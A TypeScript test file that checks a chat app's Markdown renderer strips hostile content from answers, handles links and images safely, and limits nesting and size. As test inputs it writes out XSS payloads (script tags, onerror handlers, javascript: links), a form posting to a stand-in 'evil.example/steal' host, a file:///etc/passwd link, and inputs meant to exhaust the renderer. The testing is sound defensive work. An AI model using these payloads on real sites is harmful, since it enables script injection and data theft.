// Hostile answers: what the renderer keeps of them, and that none of them throws.
import { describe, expect, it, vi } from 'vitest';
import DOMPurify from 'dompurify';
import { MAX_ANSWER_CHARS, MAX_ELEMENT_DEPTH, bareHtml, renderAnswer, safeLink } from '../src/lib/markdown';

function dom(html: string): HTMLElement {
  const d = document.createElement('div');
  d.innerHTML = html;
  return d;
}

function depth(el: Element): number {
  let max = 0;
  for (const c of el.children) max = Math.max(max, depth(c));
  return max + 1;
}

describe('answer renderer', () => {
  it('keeps no forms, controls, styles, scripts, frames, classes or ids', () => {
    const hostile = [
      '<form action="https://evil.example/steal" method="post"><input name="q"><textarea></textarea>' +
        '<select><option>a</option></select><button type="submit">Send</button></form>',
      '<style>.input-line{display:none}</style><p style="position:fixed;inset:0">cover</p>',
      '<script>alert(1)</script><img src=x onerror=alert(1)><iframe src="https://evil.example"></iframe>',
      '<meta http-equiv="refresh" content="0;url=https://evil.example"><link rel="stylesheet" href="https://evil.example/x.css">',
      '<div class="overlay" id="app">x</div><svg><a href="https://e.example">s</a></svg><math><mi>x</mi></math>',
      '<details open><summary>s</summary>d</details><object data="x"></object><embed src="x"><video src="x"></video>',
      '- [x] done\n- [ ] open',
    ].join('\n\n');
    const out = dom(renderAnswer(hostile).html);
    const tags = new Set([...out.querySelectorAll('*')].map((e) => e.tagName.toLowerCase()));
    for (const t of ['form', 'input', 'textarea', 'select', 'button', 'option', 'style', 'script', 'iframe',
      'meta', 'link', 'div', 'svg', 'math', 'details', 'object', 'embed', 'video', 'img'])
      expect(tags.has(t), t).toBe(false);
    for (const el of out.querySelectorAll('*'))
      for (const a of el.attributes) expect(['href', 'title', 'alt', 'start', 'align']).toContain(a.name);
    expect(out.textContent).toContain('☑ done');
    expect(out.textContent).toContain('☐ open');
  });

  it('gives raw HTML to no parser with an attribute it would refuse or a tag it would drop', () => {
    const cases: Array<[string, string]> = [
      ['<b title="a>b" onclick=x>hi</b>', '<b>hi</b>'],
      ['<kbd style="color:red">K</kbd><div onmouseover="x">d</div>', '<kbd>K</kbd>d'],
      ['<script>alert(1)</script><style>p{}</style>ok', 'ok'],
      ['<a href="javascript:alert(1)">j</a> <a href=\'https://e.com/?a=1&amp;b=2\' onclick=x>w</a>', '<a>j</a> <a href="https://e.com/?a=1&#38;b=2">w</a>'],
      ['<img src="http://x/p.png" onerror=x><img src="https://x/p.png" alt="p" onerror=x>', '<img src="https://x/p.png" alt="p">'],
      ['<!-- note -->a < b', 'a &#60; b'],
    ];
    for (const [raw, want] of cases) expect(bareHtml(raw), raw).toBe(want);
  });

  it('links only to web and mail addresses', () => {
    const cases: Array<[string, string | null]> = [
      ['https://example.com/a?b=1', 'https://example.com/a?b=1'],
      ['http://example.com', 'http://example.com/'],
      ['mailto:a@example.com', 'mailto:a@example.com'],
      ['C:\\Windows\\System32\\calc.exe', null],
      ['calc.exe', null],
      ['\\\\server\\share\\x.exe', null],
      ['file:///etc/passwd', null],
      ['javascript:alert(1)', null],
      ['ms-settings:display', null],
      ['/usr/bin/xterm', null],
      ['https://user:pw@example.com', null],
      ['tulvo://auth/callback?code=1', null],
    ];
    for (const [href, want] of cases) {
      expect(safeLink(href), href).toBe(want);
      const out = dom(renderAnswer(`[x](<${href}>) <a href="${href}">y</a>`).html);
      const a = out.querySelectorAll('a');
      expect(a.length, href).toBe(want ? 2 : 0);
      for (const el of a) expect(el.getAttribute('href'), href).toBe(want);
      expect(out.textContent).toContain('x y');
    }
  });

  it('shows https images only as placeholders and drops others', () => {
    const out = dom(renderAnswer('![cat](https://img.example/cat.png) ![dog](http://img.example/d.png) ![x](file:///x.png)').html);
    expect(out.querySelector('img')).toBeNull();
    const ph = out.querySelectorAll<HTMLElement>('.md-image');
    expect(ph.length).toBe(1);
    expect(ph[0].dataset.src).toBe('https://img.example/cat.png');
    expect(out.textContent).toContain('dog');
  });

  it('cuts deep nesting and huge answers with a note, without throwing', () => {
    const cases: Array<[string, string]> = [
      ['5,000 quotes on one line', '>'.repeat(5000) + ' deep'],
      ['5,000 lines of growing quotes', Array.from({ length: 5000 }, (_, i) => '>'.repeat(i + 1) + ' q').join('\n')],
      ['a 3,000-deep list', Array.from({ length: 3000 }, (_, i) => '  '.repeat(i) + '- item').join('\n')],
      ['3,000 chained markers', '- '.repeat(3000) + 'x'],
      ['3,000 nested elements', '<blockquote>'.repeat(3000) + 'x' + '</blockquote>'.repeat(3000)],
      ['a 50 MB answer', 'word '.repeat(10 * 1024 * 1024)],
    ];
    for (const [name, text] of cases) {
      const r = renderAnswer(text);
      expect(r.cut, name).toBe(true);
      const out = dom(r.html);
      expect(depth(out), name).toBeLessThanOrEqual(MAX_ELEMENT_DEPTH + 1);
      expect(out.textContent!.length, name).toBeLessThanOrEqual(MAX_ANSWER_CHARS + 16);
      expect(out.textContent, name).toMatch(/deep|q|item|x|word/);
    }
  }, 120_000);

  it('keeps ordinary Markdown and code indentation', () => {
    const code = '```py\n' + ' '.repeat(80) + 'return 1\n```';
    const r = renderAnswer('**bold** and `code`\n\n1. one\n2. two\n\n> quote\n\n' + code);
    const out = dom(r.html);
    expect(r.cut).toBe(false);
    expect(out.querySelector('strong')?.textContent).toBe('bold');
    expect(out.querySelectorAll('ol li').length).toBe(2);
    expect(out.querySelector('blockquote')).not.toBeNull();
    expect(out.querySelector('pre code')?.textContent).toContain(' '.repeat(80) + 'return 1');
  });

  it('answers plain text when rendering fails', () => {
    const spy = vi.spyOn(DOMPurify, 'sanitize').mockImplementation(() => {
      throw new Error('broken');
    });
    try {
      const r = renderAnswer('**a** <b>b</b>');
      expect(r.plain).toBe(true);
      expect(dom(r.html).textContent).toBe('**a** <b>b</b>');
    } finally {
      spy.mockRestore();
    }
  });
});
